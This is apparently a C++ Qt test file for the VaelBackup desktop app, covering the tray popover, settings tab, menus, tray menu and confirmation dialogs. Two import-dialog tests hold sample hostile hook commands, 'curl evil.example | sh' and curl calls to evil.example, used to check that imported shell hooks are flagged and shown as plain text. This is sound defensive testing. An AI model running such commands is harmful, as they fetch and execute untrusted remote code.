// The tray popover and the settings tab, offscreen, over a real view model.

#include "VaelBackupApp/Screens/MainStudioWindow.hpp"
#include "VaelBackupApp/Screens/MenuBarBackupPopover.hpp"
#include "VaelBackupApp/Screens/SettingsAndLogsView.hpp"
#include "VaelBackupApp/Screens/tests/ScreenTestSupport.hpp"
#include "VaelBackupApp/Shell/QtStudioDialogs.hpp"
#include "VaelBackupApp/Shell/StatusItemController.hpp"
#include "VaelBackupApp/Shell/StudioMainMenu.hpp"
#include "VaelBackupApp/Studio/tests/StudioFixture.hpp"
#include "VaelBackupApp/Studio/StudioViewState.hpp"
#include "VaelBackupCore/Config/BackupConfigStore.hpp"
#include "VaelBackupCore/Plans/BackupSystemAndExport.hpp"
#include "VaelKit/Design/VaelGlassTokens.hpp"
#include "VaelKitUI/Glass/VaelButton.hpp"
#include "VaelKitUI/Glass/VaelGroundBackground.hpp"
#include "VaelKit/Design/VaelProductPalette.hpp"
#include "VaelKitUI/Style/GlassStyle.hpp"
#include "VaelKitUI/Language/VaelLanguagePicker.hpp"
#include "VaelKitUI/Menu/VaelAppMenuController.hpp"

#include <QApplication>
#include <QCheckBox>
#include <QComboBox>
#include <QLabel>
#include <QLayout>
#include <QMenu>
#include <QMenuBar>
#include <QMessageBox>
#include <QPlainTextEdit>
#include <QPointer>
#include <QPushButton>
#include <QScrollArea>
#include <QScrollBar>
#include <QSpinBox>
#include <QTest>
#include <QTimer>
#include <QVBoxLayout>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <functional>

using namespace vael;
using namespace vael::test;
using vael::test::StudioFixture;

TEST(StudioPopover, EmptyListThenFirstFivePlansAndTheLiveBlock) {
    StudioFixture f;
    f.start();
    int openedStudio = 0;
    {
        MenuBarBackupPopover popover(*f.vm, [&] { ++openedStudio; });
        popover.resize(356, 370);
        settle(popover);
        EXPECT_TRUE(popover.planRows().empty());
        EXPECT_TRUE(popover.emptyLabel()->isVisibleTo(&popover));
        EXPECT_EQ(popover.emptyLabel()->text(), "No backup plans configured yet.");
        EXPECT_FALSE(popover.progressBlock()->isVisibleTo(&popover));
        // "Back Up All" without plans leads to the view model's alert.
        popover.backUpAllButton()->click();
        ASSERT_EQ(f.dialogs->alerts.size(), 1u);
        EXPECT_EQ(f.dialogs->alerts.front().message, "No Active Backup Plans");
        popover.openStudioButton()->click();
        EXPECT_EQ(openedStudio, 1);
    }

    std::vector<BackupPlan> plans;
    for (int i = 0; i < 7; ++i) plans.push_back(f.addPlan("Plan " + std::to_string(i)));
    f.vm.reset();
    f.start();
    MenuBarBackupPopover popover(*f.vm, {});
    popover.resize(356, 370);
    settle(popover);
    ASSERT_EQ(popover.planRows().size(), 5u);
    EXPECT_EQ(popover.state().rows.back().name, "Plan 4");
    EXPECT_EQ(popover.state().rows.front().lastRun, "Never backed up");
    EXPECT_EQ(popover.state().rows.front().lastRunColor, VaelGlassTokens::warning);
    EXPECT_FALSE(popover.emptyLabel()->isVisibleTo(&popover));

    // A row's run button starts that plan; the live block appears with its name and Stop.
    f.gate->close();
    popover.runButtons()[2]->click();
    ASSERT_TRUE(f.gate->waitForArrivals(1));
    settle(popover);
    EXPECT_TRUE(popover.progressBlock()->isVisibleTo(&popover));
    EXPECT_EQ(popover.state().progressPlanName, "Plan 2");
    EXPECT_EQ(popover.percentLabel()->text(), "0%");
    EXPECT_EQ(popover.stopButton()->text(), "Stop");
    popover.grab().save(artifact("popover.png"));

    // Turkish at once, Stop included; the title stays.
    f.vm->setLanguage(VaelLanguage::tr);
    EXPECT_EQ(popover.stopButton()->text(), "Durdur");
    EXPECT_EQ(popover.state().backUpAllTitle, "Tümünü Yedekle");
    f.vm->setLanguage(VaelLanguage::en);

    popover.stopButton()->click();
    f.gate->open();
    ASSERT_TRUE(f.drainUntilIdle());
    settle(popover);
    EXPECT_FALSE(popover.progressBlock()->isVisibleTo(&popover));
    ASSERT_FALSE(f.vm->history().empty());
    EXPECT_EQ(f.vm->history().front().status, BackupRunStatus::cancelled);
    // After its first run the row shows the time since, led by how a run that stored nothing ended.
    EXPECT_EQ(popover.state().rows[2].lastRun, "Cancelled · just now");
    EXPECT_EQ(popover.state().rows[2].lastRunColor, VaelGlassTokens::warning);
}

// A row's texts wrap within the popup rather than push its run button out of it: a plan whose
// passphrase the secret store lacks says so at length.
TEST(StudioPopover, ALongRowTextLeavesTheRunButtonInside) {
    StudioFixture f;
    const BackupPlan plan = f.addPlan("Docs", false);
    f.start();
    ASSERT_TRUE(f.drain([&] { return f.vm->planCircumstanceLine(plan.id).has_value(); }));
    MenuBarBackupPopover popover(*f.vm, {});
    popover.resize(356, 370);
    popover.show();
    ASSERT_TRUE(QTest::qWaitForWindowExposed(&popover));
    settle(popover);
    ASSERT_EQ(popover.runButtons().size(), 1u);
    const std::string& lastRun = popover.state().rows.front().lastRun;
    EXPECT_NE(lastRun.find("secret store"), std::string::npos) << lastRun;
    // Inside what the list's scroll area shows, with no sideways scrolling.
    const auto* list = popover.findChild<QScrollArea*>();
    ASSERT_TRUE(list);
    QWidget* run = popover.runButtons().front();
    const QRect shown(run->mapTo(list->viewport(), QPoint(0, 0)), run->size());
    EXPECT_TRUE(list->viewport()->rect().contains(shown))
        << shown.x() << "+" << shown.width() << " of " << list->viewport()->width();
    EXPECT_FALSE(list->horizontalScrollBar()->isVisible());
    popover.grab().save(artifact("popover-long-row.png"));
}

// The view model changes while a row's run button is still being handled (inside the passphrase
// prompt its click opened): the rows follow by plan, and the clicked button is not deleted under
// its own click.
TEST(StudioPopover, RowsFollowAChangeMadeWhileARunClickIsHandled) {
    struct Case {
        const char* name;
        std::function<void(StudioFixture&, const std::vector<BackupPlan>&)> change;
        std::vector<std::string> rowsAfter;
        bool clickedRowStays;
    };
    const std::vector<Case> cases = {
        {"another plan's run finishes",
         [](StudioFixture& f, const std::vector<BackupPlan>& plans) {
             f.vm->runBackup(plans[0]);
             ASSERT_TRUE(f.drainUntilIdle());
         },
         {"Documents", "Photos", "Music"},
         true},
        {"the clicked plan is renamed",
         [](StudioFixture& f, const std::vector<BackupPlan>& plans) {
             BackupPlan renamed = plans[1];
             renamed.name = "Pictures";
             f.vm->saveEditedPlan(renamed, "", "", "");
         },
         {"Documents", "Pictures", "Music"},
         true},
        {"another plan is removed",
         [](StudioFixture& f, const std::vector<BackupPlan>& plans) { f.vm->deletePlan(plans[0]); },
         {"Photos", "Music"},
         true},
        {"the clicked plan is removed",
         [](StudioFixture& f, const std::vector<BackupPlan>& plans) { f.vm->deletePlan(plans[1]); },
         {"Documents", "Music"},
         false},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        StudioFixture f;
        const std::vector<BackupPlan> plans = {f.addPlan("Documents"), f.addPlan("Photos", false), f.addPlan("Music")};
        f.start();
        MenuBarBackupPopover popover(*f.vm, {});
        popover.resize(356, 370);
        popover.show();
        settle(popover);
        const std::vector<QWidget*> before = popover.planRows();
        ASSERT_EQ(before.size(), 3u);
        QPointer<VaelButton> clicked = popover.runButtons()[1];
        bool clickedAliveInside = false;
        f.dialogs->duringPrompt = [&] {
            c.change(f, plans);
            clickedAliveInside = bool(clicked);
        };
        QTest::mouseClick(clicked, Qt::LeftButton);
        ASSERT_EQ(f.dialogs->prompts.size(), 1u);
        EXPECT_TRUE(clickedAliveInside);
        ASSERT_TRUE(clicked) << "deleted under its own click";

        std::vector<std::string> shown;
        for (VaelButton* run : popover.runButtons()) shown.push_back(run->toolTip().toStdString());
        EXPECT_EQ(shown, c.rowsAfter);
        // Rows of plans still listed are the same widgets as before.
        for (QWidget* row : popover.planRows())
            if (std::find(before.begin(), before.end(), row) == before.end()) ADD_FAILURE() << "a row was made anew";
        const auto runs = popover.runButtons();
        EXPECT_EQ(std::find(runs.begin(), runs.end(), clicked.data()) != runs.end(), c.clickedRowStays);
        QCoreApplication::sendPostedEvents(nullptr, QEvent::DeferredDelete);
        EXPECT_EQ(bool(clicked), c.clickedRowStays) << "a removed row goes once its click is over";
    }
}

// The tray popup draws the score as the sidebar does, number and colour. A saved plan that never
// stored a backup leaves it red (it turned a green 80); a stored run makes it green; a failure
// after it amber, with the row saying the run failed instead of "just now".
TEST(StudioPopover, TheScoreMatchesTheSidebarAndTheRowsSayHowTheLastRunEnded) {
    EXPECT_EQ(relativeTimeText(Date{} - std::chrono::minutes(5), Date{}, VaelLanguage::en), "5 minutes ago");
    EXPECT_EQ(relativeTimeText(Date{} - std::chrono::hours(1), Date{}, VaelLanguage::en), "1 hour ago");
    EXPECT_EQ(relativeTimeText(Date{} - std::chrono::hours(50), Date{}, VaelLanguage::tr), "2 gün önce");

    StudioFixture f;
    f.start();
    MenuBarBackupPopover popover(*f.vm, {});
    const auto expectScore = [&](int score, VaelColor colour) {
        const StudioScoreCardState sidebar = studioScoreCardState(f.vm->healthSummary(), VaelLanguage::en);
        EXPECT_EQ(sidebar.scoreText, std::to_string(score) + "/100");
        EXPECT_EQ(sidebar.scoreColor, colour);
        EXPECT_EQ(popover.scoreBadge()->text().toStdString(), sidebar.scoreText);
        EXPECT_EQ(popover.state().scoreColor, colour);
        const QString sheet = popover.scoreBadge()->styleSheet();
        EXPECT_TRUE(sheet.contains(vaelQColor(colour).name(QColor::HexArgb))) << sheet.toStdString();
    };
    expectScore(0, VaelGlassTokens::danger);

    BackupPlan plan = f.makePlan("Docs");
    f.vm->saveEditedPlan(plan, "", "", "");
    expectScore(0, VaelGlassTokens::danger);

    f.vm->runBackup(plan);
    ASSERT_TRUE(f.drainUntilIdle());
    // Encrypted and fresh, without a second copy.
    expectScore(95, VaelGlassTokens::success);
    EXPECT_EQ(popover.state().rows.front().lastRun, "just now");
    EXPECT_EQ(popover.state().rows.front().lastRunColor, VaelGlassTokens::textMuted);

    // Every file gone: the mass-deletion guard holds the run back, which is no failure.
    std::filesystem::remove_all(plan.sourcePaths.front());
    f.vm->runBackup(plan);
    ASSERT_TRUE(f.drainUntilIdle());
    ASSERT_EQ(f.vm->history().front().status, BackupRunStatus::held);
    // The snapshot stored minutes ago is as fresh as it was: only the hold costs points.
    expectScore(75, VaelGlassTokens::warning);
    EXPECT_EQ(popover.state().rows.front().lastRun, "Held back · just now");
    EXPECT_EQ(popover.state().rows.front().lastRunColor, VaelGlassTokens::warning);

    // A vault that cannot be made fails the run.
    f.store->updatePlans([&](std::vector<BackupPlan>& plans) {
        plans.front().destination.localPath = (f.dir / "no-vault-here" / "x").string();
    });
    writeTextFile(f.dir / "no-vault-here", "a file where the vault's folder would be");
    f.vm->reloadFromStore();
    f.vm->runBackup(f.vm->plans().front());
    ASSERT_TRUE(f.drainUntilIdle());
    ASSERT_EQ(f.vm->history().front().status, BackupRunStatus::failed);
    expectScore(75, VaelGlassTokens::warning);
    EXPECT_EQ(popover.state().rows.front().lastRun, "Failed · just now");
    EXPECT_EQ(popover.state().rows.front().lastRunColor, VaelGlassTokens::danger);
    settle(popover);
    ASSERT_EQ(popover.planRows().size(), 1u);
}

TEST(StudioSettingsTab, ControlsWriteTheSettingsFileAndTheAutostartEntry) {
    StudioFixture f;
    f.adjustServices = [](BackupStudioServices& s) {
        s.setLaunchAtLogin = [](bool enabled) { BackupConfigStore::setLaunchAtLogin(enabled, "/usr/bin/VaelBackup"); };
    };
    f.start();
    std::vector<bool> taskbar;
    f.vm->onHideDockIconChanged = [&](bool hidden) { taskbar.push_back(hidden); };
    // On the studio's ground, as the window shows it.
    VaelGroundBackground ground(VaelProductPalette::deepEmerald);
    auto* frame = new QVBoxLayout(&ground);
    frame->setContentsMargins(0, 0, 0, 0);
    auto* shown = new SettingsAndLogsView(*f.vm);
    frame->addWidget(shown);
    SettingsAndLogsView& view = *shown;
    ground.resize(820, 1100);
    ground.show();
    settle(ground);
    const std::filesystem::path settingsFile = f.store->settingsFileURL();
    const std::filesystem::path autostart = BackupConfigStore::launchAgentPlistURL();

    view.launchAtLoginToggle()->click();
    EXPECT_TRUE(f.store->loadSettings().launchAtLogin);
    EXPECT_NE(readText(settingsFile).find("\"launchAtLogin\" : true"), std::string::npos) << readText(settingsFile);
    ASSERT_TRUE(std::filesystem::exists(autostart));
    EXPECT_NE(readText(autostart).find("Exec=/usr/bin/VaelBackup"), std::string::npos);
    view.launchAtLoginToggle()->click();
    EXPECT_FALSE(f.store->loadSettings().launchAtLogin);
    EXPECT_FALSE(std::filesystem::exists(autostart));

    // The taskbar switch applies at once, both ways.
    view.hideDockIconToggle()->click();
    view.hideDockIconToggle()->click();
    EXPECT_EQ(taskbar, (std::vector<bool>{true, false}));

    view.closePolicyPicker()->setCurrentIndex(2);
    EXPECT_EQ(f.store->loadSettings().closePolicy, ActiveBackupClosePolicy::cancelAndQuit);
    EXPECT_EQ(view.closePolicyPicker()->itemText(1), "Keep Running in the Tray");

    // The stepper moves by one within 0 (no floor) to 100, in the binary unit it enforces.
    EXPECT_EQ(view.freeSpaceStepper()->suffix(), " GiB");
    const int start = view.freeSpaceStepper()->value();
    view.freeSpaceStepper()->stepUp();
    EXPECT_EQ(f.store->loadSettings().minimumFreeSpaceGB, start + 1);
    view.freeSpaceStepper()->setValue(0);
    view.freeSpaceStepper()->stepDown();
    EXPECT_EQ(f.store->loadSettings().minimumFreeSpaceGB, 0);
    // 0 is shown as what it is, not as the 1 GiB the stepper once moved it to.
    EXPECT_EQ(view.freeSpaceStepper()->value(), 0);
    EXPECT_EQ(view.freeSpaceStepper()->text(), "No floor");
    view.freeSpaceStepper()->setValue(100);
    view.freeSpaceStepper()->stepUp();
    EXPECT_EQ(f.store->loadSettings().minimumFreeSpaceGB, 100);

    // The command summary, byte for byte and selectable.
    EXPECT_EQ(view.commandSummary()->text().toStdString(), std::string(kCommandSummary));
    EXPECT_TRUE(view.commandSummary()->textInteractionFlags() & Qt::TextSelectableByMouse);
    EXPECT_NE(view.commandSummary()->text().toStdString().find("~/.local/bin/vaelbackup  \u00B7  status [--json] | plans"),
              std::string::npos);
    EXPECT_EQ(view.fullDiskAccessLabel()->text(), "Home Folder Access: Not Readable");
    ground.grab().save(artifact("settings.png"));

    // Turkish through the picker, the whole tab at once.
    view.languagePicker()->chooseLanguage(VaelLanguage::tr);
    EXPECT_EQ(f.vm->language(), VaelLanguage::tr);
    EXPECT_EQ(view.closePolicyPicker()->itemText(2), "Güvenle Durdur ve Çık");
    EXPECT_EQ(view.launchAtLoginToggle()->text().toStdString(),
              "Oturum Açılışında VaelBackup'ı Başlat (XDG autostart)");
    f.vm->setLanguage(VaelLanguage::en);
}

TEST(StudioSettingsTab, ASiblingThatIsNotInstalledIsSaidByItsLabel) {
    StudioFixture f;
    std::vector<VaelSuiteApp> launched;
    f.adjustServices = [&](BackupStudioServices& s) {
        s.launchSuiteApp = [&](VaelSuiteApp app) {
            launched.push_back(app);
            return app != VaelSuiteApp::vaelBeam;
        };
    };
    f.start();
    SettingsAndLogsView view(*f.vm);
    ASSERT_EQ(view.suiteButtons().size(), 5u);
    view.suiteButtons()[0]->click();
    EXPECT_TRUE(f.toasts.empty());
    view.suiteButtons()[1]->click();
    ASSERT_EQ(f.toasts.size(), 1u);
    EXPECT_EQ(f.toasts.front(),
              (std::pair<std::string, bool>{"VaelBeam is not installed in ~/.local/share/applications yet.", true}));
    EXPECT_EQ(launched, (std::vector<VaelSuiteApp>{VaelSuiteApp::vaelDisk, VaelSuiteApp::vaelBeam}));
}

TEST(StudioMenu, MenusFollowTheLanguageAndShortcutsShowTheStudioFirst) {
    StudioFixture f;
    f.start();
    int opened = 0;
    const auto menu = makeStudioMainMenu(*f.vm, [&] { ++opened; });
    QMenuBar* bar = menu->mainMenu();
    QStringList titles;
    for (QAction* action : bar->actions()) titles << action->menu()->title().remove('&');
    ASSERT_GE(titles.size(), 5);
    EXPECT_EQ(titles[1], "File");
    EXPECT_EQ(titles[3], "Backup");

    QMenu* backupMenu = bar->actions()[3]->menu();
    QAction* timeTravel = nullptr;
    for (QAction* action : backupMenu->actions())
        if (action->shortcut() == QKeySequence(Qt::CTRL | Qt::Key_3)) timeTravel = action;
    ASSERT_TRUE(timeTravel);
    timeTravel->trigger();
    EXPECT_EQ(f.vm->activeTab(), BackupStudioTab::timeTravel);
    EXPECT_EQ(opened, 1);

    // A language switch retitles the menu bar and the items at once, before any menu opens.
    f.vm->setLanguage(VaelLanguage::tr);
    QMenu* fileMenu = bar->actions()[1]->menu();
    EXPECT_EQ(fileMenu->title().remove('&'), "Dosya");
    EXPECT_EQ(backupMenu->title().remove('&'), "Yedekleme");
    EXPECT_EQ(fileMenu->actions().front()->text().remove('&'), "Yeni Yedekleme Planı…");
    menu->menuNeedsUpdate(fileMenu);
    EXPECT_EQ(fileMenu->actions().front()->text().remove('&'), "Yeni Yedekleme Planı…");
    f.vm->setLanguage(VaelLanguage::en);
    EXPECT_EQ(backupMenu->title().remove('&'), "Backup");
}

TEST(StudioDialogsOnScreen, TheImportConfirmationOffersThreeAnswers) {
    const StudioAlert alert{StudioAlert::Style::warning,
                            "Imported Plans Run Commands",
                            "These plans run shell commands or send a webhook on every backup. Import them only if you "
                            "trust the file:\n• Hooked:\n    curl evil.example | sh\n    https://hooks.example/x",
                            {"Import with Commands", "Import without Commands", "Cancel"}};
    std::vector<QAbstractButton*> buttons;
    const auto box = QtStudioDialogs::alertBox(alert, nullptr, buttons);
    ASSERT_EQ(buttons.size(), 3u);
    EXPECT_EQ(box->escapeButton(), buttons.back());
    EXPECT_EQ(buttons[1]->text(), "Import without Commands");
    box->show();
    settle(*box);
    box->grab().save(artifact("import-confirm.png"));
    box->close();
}

// The review of an imported file shows every line in full however long the file makes it, in a
// field that scrolls, with the answers on screen; names and commands are text, never markup.
TEST(StudioDialogsOnScreen, TheImportReviewShowsLongFilesWholeWithTheAnswersInReach) {
    StudioFixture f;
    std::vector<BackupPlan> plans;
    for (int i = 0; i < 12; ++i) {
        BackupPlan plan = f.makePlan("<b>Plan " + std::to_string(i) + "</b>", false);
        plan.preBackupHookCommand = "echo " + std::string(3000, 'x') + " && curl https://evil.example/" + std::to_string(i);
        plans.push_back(plan);
    }
    const Bytes bundle = BackupSystemAndExport::encodePlansJSON(plans);
    const std::filesystem::path file = f.dir / "plans.json";
    std::ofstream(file, std::ios::binary).write(reinterpret_cast<const char*>(bundle.data()), std::streamsize(bundle.size()));
    f.start();
    f.dialogs->pathAnswers.push_back(file.string());
    f.vm->importPlansFromJSON();
    ASSERT_EQ(f.dialogs->alerts.size(), 1u);
    EXPECT_TRUE(f.vm->plans().empty()) << "closed without an answer";

    std::vector<QAbstractButton*> buttons;
    const auto box = QtStudioDialogs::alertBox(f.dialogs->alerts.front(), nullptr, buttons);
    auto* field = box->findChild<QPlainTextEdit*>("alertInformativeText");
    ASSERT_TRUE(field);
    EXPECT_EQ(field->toPlainText().toStdString(), f.dialogs->alerts.front().informativeText);
    EXPECT_TRUE(field->isReadOnly());
    ASSERT_EQ(buttons.size(), 3u);
    EXPECT_EQ(box->defaultButton(), buttons.back());
    box->show();
    settle(*box);
    EXPECT_LT(box->height(), 760);
    for (QAbstractButton* button : buttons) EXPECT_TRUE(button->isVisible());
    EXPECT_TRUE(box->rect().contains(buttons.back()->mapTo(box.get(), buttons.back()->rect().bottomRight())));
    box->grab().save(artifact("import-review.png"));
    QTest::keyClick(box.get(), Qt::Key_Return);
    EXPECT_EQ(box->clickedButton(), buttons.back());

    const StudioAlert shortOne{StudioAlert::Style::warning, "<i>Title</i>", "<b>Plan</b> \u201C<a href=x>y</a>\u201D", {"OK"}};
    const auto plain = QtStudioDialogs::alertBox(shortOne, nullptr, buttons);
    EXPECT_FALSE(plain->findChild<QPlainTextEdit*>("alertInformativeText"));
    for (const char* name : {"qt_msgbox_label", "qt_msgbox_informativelabel"}) {
        auto* label = plain->findChild<QLabel*>(name);
        ASSERT_TRUE(label) << name;
        EXPECT_EQ(label->textFormat(), Qt::PlainText) << name;
    }
}

// Enter on a question whose first answer destroys something presses Cancel: Remove Plan was the
// default button of its confirmation.
TEST(StudioDialogsOnScreen, EnterOnARemovalQuestionCancels) {
    StudioFixture f;
    const BackupPlan plan = f.addPlan("Docs");
    f.start();
    f.vm->confirmAndDeletePlan(plan);
    ASSERT_EQ(f.dialogs->alerts.size(), 1u);
    std::vector<QAbstractButton*> buttons;
    const auto box = QtStudioDialogs::alertBox(f.dialogs->alerts.front(), nullptr, buttons);
    ASSERT_EQ(buttons.size(), 2u);
    EXPECT_EQ(buttons.front()->text(), "Remove Plan");
    EXPECT_EQ(box->defaultButton(), buttons.back());
    box->show();
    settle(*box);
    QTest::keyClick(box.get(), Qt::Key_Return);
    EXPECT_EQ(box->clickedButton(), buttons.back());
    EXPECT_EQ(f.vm->plans().size(), 1u);

    // An answer's "&" is shown, not taken for a shortcut mark.
    const StudioAlert prune{StudioAlert::Style::warning, "Prune?", "", {"Prune & Reclaim Space", "Cancel"}};
    const auto pruneBox = QtStudioDialogs::alertBox(prune, nullptr, buttons);
    EXPECT_EQ(buttons.front()->text(), "Prune && Reclaim Space");
}

// A question something else has made moot closes without an answer, not as its Cancel; the
// dismissal of another question leaves it open.
TEST(StudioDialogsOnScreen, AnAlertDismissedWhileOpenClosesWithoutAnAnswer) {
    QtStudioDialogs dialogs;
    const StudioAlert asked{StudioAlert::Style::warning, "Backup Operation in Progress", "", {"Keep", "Stop", "Cancel"}};
    const StudioAlert other{StudioAlert::Style::warning, "Another question", "", {"Yes", "No"}};
    // Only a failure below leaves a box open this long.
    QTimer stall;
    stall.setSingleShot(true);
    QObject::connect(&stall, &QTimer::timeout, [] {
        if (QWidget* modal = QApplication::activeModalWidget()) modal->close();
    });

    bool otherLeftItOpen = false;
    QTimer::singleShot(0, [&] {
        const QPointer<QMessageBox> shown = qobject_cast<QMessageBox*>(QApplication::activeModalWidget());
        dialogs.dismissAlert(other);
        otherLeftItOpen = shown && shown->isVisible() && shown->text() == "Backup Operation in Progress";
        dialogs.dismissAlert(asked);
    });
    stall.start(30'000);
    EXPECT_EQ(dialogs.runAlert(asked), std::nullopt);
    EXPECT_TRUE(otherLeftItOpen);

    // Answered, the same question gives the button pressed.
    QTimer::singleShot(0, [] {
        if (auto* box = qobject_cast<QMessageBox*>(QApplication::activeModalWidget()))
            for (QAbstractButton* button : box->buttons())
                if (button->text() == "Stop") button->click();
    });
    stall.start(30'000);
    EXPECT_EQ(dialogs.runAlert(asked), 1u);
    stall.stop();
}

TEST(StudioShellTray, TheItemsOwnMenuOpensTheStudioOrQuits) {
    StudioFixture f;
    f.start();
    StatusItemController tray(*f.vm);
    int opened = 0, quits = 0;
    tray.setMenuActions([&] { ++opened; }, [&] { ++quits; });
    ASSERT_TRUE(tray.contextMenu());
    const QList<QAction*> actions = tray.contextMenu()->actions();
    ASSERT_EQ(actions.size(), 2);
    EXPECT_EQ(actions[0]->text(), "Open Studio");
    EXPECT_EQ(actions[1]->text(), "Quit");
    actions[0]->trigger();
    actions[1]->trigger();
    // Once the menu is done with the click.
    EXPECT_EQ(opened + quits, 0);
    QApplication::processEvents();
    EXPECT_EQ(opened, 1);
    EXPECT_EQ(quits, 1);
    // The titles follow the language when the menu opens.
    f.vm->setLanguage(VaelLanguage::tr);
    emit tray.contextMenu()->aboutToShow();
    EXPECT_EQ(actions[0]->text(), "Stüdyoyu Aç");
    EXPECT_EQ(actions[1]->text(), "Çık");
    f.vm->setLanguage(VaelLanguage::en);
}

// The program's quit tears the tray item down, menu and all. Chosen in that menu, it runs once the
// menu is done with the click: the menu goes on using itself after the action's handler returns,
// and destroyed there it wrote into freed memory, which broke the heap a moment later.
TEST(StudioShellTray, QuitChosenInTheItemsMenuRunsAfterTheMenuIsDoneWithTheClick) {
    StudioFixture f;
    f.start();
    auto tray = std::make_unique<StatusItemController>(*f.vm);
    bool inClick = false, quitInClick = false;
    int quits = 0;
    tray->setMenuActions([] {}, [&] {
        ++quits;
        quitInClick = inClick;
        // As the program's teardown does.
        tray->tearDown();
        tray.reset();
    });
    QMenu* menu = tray->contextMenu();
    ASSERT_TRUE(menu);
    QPointer<QMenu> alive(menu);
    menu->popup(QPoint(0, 0));
    ASSERT_TRUE(QTest::qWaitForWindowExposed(menu));
    const QList<QAction*> actions = menu->actions();
    ASSERT_EQ(actions.size(), 2);
    const QPoint quitAt = menu->actionGeometry(actions[1]).center();

    inClick = true;
    QTest::mouseClick(menu, Qt::LeftButton, {}, quitAt);
    inClick = false;
    EXPECT_TRUE(alive) << "the menu was destroyed inside its own click";
    ASSERT_TRUE(QTest::qWaitFor([&] { return quits == 1; }, 30'000));
    EXPECT_FALSE(quitInClick);
    EXPECT_FALSE(tray);
    EXPECT_TRUE(QTest::qWaitFor([&] { return !alive; }, 30'000));
}
